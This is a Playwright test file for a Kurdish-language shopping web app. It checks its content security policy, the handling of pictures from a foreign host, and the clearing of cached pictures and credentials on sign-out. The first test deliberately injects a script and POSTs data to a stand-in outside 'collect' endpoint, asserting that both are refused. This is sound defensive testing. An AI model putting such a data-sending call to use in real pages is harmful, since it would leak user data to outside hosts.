import { readFileSync } from 'node:fs';
import { devices, type Page } from '@playwright/test';
import { expect, test, watchContentPolicy } from './support/test';
import { HOME_LISTS, PRODUCTS } from './support/app';
import { DEMO_USERS, signInBeforeLoad } from './support/session';

const LOGOUT = 'چوونەدەرەوە';
const ACCOUNT_SETTINGS = 'ڕێکخستنەکانی هەژمار';
const PICTURE_CACHE = 'marqashel-images-v1';
const PICTURE_INDEX = 'marqashel.imageCache.index';
const PICTURE_HOST = 'https://pictures.marqashel.example';
const PICTURE = readFileSync(new URL('../public/assets/images/f0f0f0.png', import.meta.url));

/** The names under which the picture cache keeps pictures (none when it has not been opened). */
function cachedPictures(page: Page): Promise<string[]> {
  return page.evaluate(async (name) => {
    if (!(await caches.has(name))) return [];
    return (await (await caches.open(name)).keys()).map((request) => request.url);
  }, PICTURE_CACHE);
}

/** Resolves once the page has been idle twice: the pictures' copies for the cache wait for idle time. */
function afterIdle(page: Page): Promise<void> {
  return page.evaluate(
    () =>
      new Promise<void>((resolve) =>
        requestIdleCallback(() => requestIdleCallback(() => resolve(), { timeout: 5000 }), { timeout: 5000 }),
      ),
  );
}

test('the page refuses an injected script and a connection elsewhere, and the journeys hear of it', async ({ browser, baseURL }) => {
  // A context of its own: this journey's violations are the point, not a fault.
  const context = await browser.newContext({ ...devices['Pixel 7'], baseURL });
  const violations = await watchContentPolicy(context);
  const page = await context.newPage();
  await page.goto('/');
  await expect(page.getByRole('region', { name: PRODUCTS, exact: true })).toBeVisible();

  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true;';
    document.head.append(script);
    const sent = await fetch('https://elsewhere.marqashel.example/collect', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    return { injected: (window as { __injected?: boolean }).__injected === true, sent };
  });

  expect(outcome).toEqual({ injected: false, sent: 'refused' });
  await expect.poll(() => violations.map((violation) => violation.directive).sort()).toEqual(['connect-src', 'script-src-elem']);
  await context.close();
});

test('pictures on another https host are shown as plain images, and the page fetches none of them', async ({ page }) => {
  // Every address the page's scripts hand to fetch(), the start script's included.
  await page.addInitScript(() => {
    const fetched: string[] = [];
    (window as { __fetched?: string[] }).__fetched = fetched;
    const original = window.fetch.bind(window);
    window.fetch = (input, init) => {
      fetched.push(input instanceof Request ? input.url : String(input));
      return original(input, init);
    };
  });
  await page.route(`${PICTURE_HOST}/**`, (route) => route.fulfill({ status: 200, contentType: 'image/png', body: PICTURE }));
  // The products' pictures live on a picture host of their own.
  await page.route(
    (url) => url.pathname === '/api/products',
    async (route) => {
      const answer = await route.fetch();
      const body = (await answer.json()) as { data: { attachments?: { imageUrl?: string }[] }[] };
      for (const product of body.data) {
        for (const attachment of product.attachments ?? []) {
          if (attachment.imageUrl) attachment.imageUrl = `${PICTURE_HOST}${new URL(attachment.imageUrl).pathname}`;
        }
      }
      await route.fulfill({ response: answer, json: body });
    },
  );
  await page.goto('/');

  const first = page.getByRole('region', { name: PRODUCTS, exact: true }).locator(`img[src^="${PICTURE_HOST}/"]`).first();
  await expect.poll(() => first.evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth)).toBeGreaterThan(0);
  // Drawn pictures are copied into the cache once the page is idle: the page's own are fetched for it, those of
  // the picture host are not tried (the policy would refuse them, and the shared fixture would fail the test).
  await afterIdle(page);
  const fetched = () => page.evaluate(() => (window as { __fetched?: string[] }).__fetched ?? []);
  await expect.poll(async () => (await fetched()).some((url) => new URL(url).pathname.startsWith('/storage/'))).toBe(true);
  await afterIdle(page);
  expect((await fetched()).filter((url) => url.startsWith(PICTURE_HOST))).toEqual([]);
});

test('signing out leaves none of the pictures the user saw on the phone', async ({ page, request }) => {
  await signInBeforeLoad(page, request, DEMO_USERS.customer);
  await page.goto('/');
  await expect(page.getByRole('region', { name: PRODUCTS, exact: true }).locator('img[data-loaded]').first()).toBeVisible();
  await afterIdle(page);
  await expect.poll(async () => (await cachedPictures(page)).length).toBeGreaterThan(0);
  await expect.poll(() => page.evaluate((key) => localStorage.getItem(key), PICTURE_INDEX)).not.toBeNull();

  // The home feed that opens after the sign-out shows no pictures, so that nothing is kept again meanwhile.
  await page.route((url) => HOME_LISTS.includes(url.pathname), (route) => route.abort());
  await page.getByRole('button', { name: 'Profile' }).click();
  await page.getByRole('button', { name: ACCOUNT_SETTINGS, exact: true }).click();
  await page.getByRole('dialog').getByRole('button', { name: LOGOUT }).click();
  await expect(page).toHaveURL(/#\/home$/);

  const left = await page.evaluate(
    async ({ cache, index }) => ({
      cache: await caches.has(cache),
      index: localStorage.getItem(index),
      token: localStorage.getItem('marqashel.credentials.token'),
      user: localStorage.getItem('marqashel.preferences.user'),
    }),
    { cache: PICTURE_CACHE, index: PICTURE_INDEX },
  );
  expect(left).toEqual({ cache: false, index: null, token: null, user: null });
});
